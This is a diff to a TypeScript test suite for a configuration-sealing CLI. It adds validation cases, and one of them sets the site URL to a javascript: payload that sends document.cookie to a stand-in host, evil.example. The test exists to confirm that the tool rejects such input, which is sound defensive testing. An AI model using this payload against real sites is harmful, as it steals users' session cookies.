@@ -1,17 +1,11 @@
 import { encodeUtf8 } from '../../src/config/utf8';
+import { TEST_DOCUMENT } from '../../src/testing/configDocument';
 import { main, type Io } from './main';
 
 const KEY = 'cli-test-key-0123456789abcdefghi';
 const IV = 'cli-test-iv-0123';
 const env = { KAVORA_ENVELOPE_KEY: KEY, KAVORA_ENVELOPE_IV: IV };
-const doc = {
-  url: 'https://kavora.example/fa/',
-  instagram: 'kavora',
-  telegram: 'kavora_channel',
-  share: 'سلام، لینک دانلود: https://dl.kavora.example/app.apk',
-  version_code: '4',
-  update_url: 'com.kavora.app',
-};
+const doc = TEST_DOCUMENT;
 
 async function run(argv: string[], files: Record<string, string>, over: Record<string, string | undefined> = env) {
   let out = '';
@@ -46,6 +40,8 @@ describe('kavora-config seal and open', () => {
     ['a non-string key', { ...doc, version_code: 4 }, /"version_code" is not a string/],
     ['a version that is not a decimal integer', { ...doc, version_code: 'v5' }, /not a decimal integer/],
     ['an array', [doc], /not a JSON object/],
+    ['a script as the site', { ...doc, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" }, /url "javascript:.*is not an absolute http\(s\) URL/],
+    ['an http site for a release build', { ...doc, url: 'http://kavora.example/' }, /url "http:\/\/kavora.example\/" is not https/],
   ])('refuses to seal %s', async (_n, value, message) => {
     const r = await run(['seal', 'd'], { d: JSON.stringify(value) });
     expect(r.code).toBe(1);
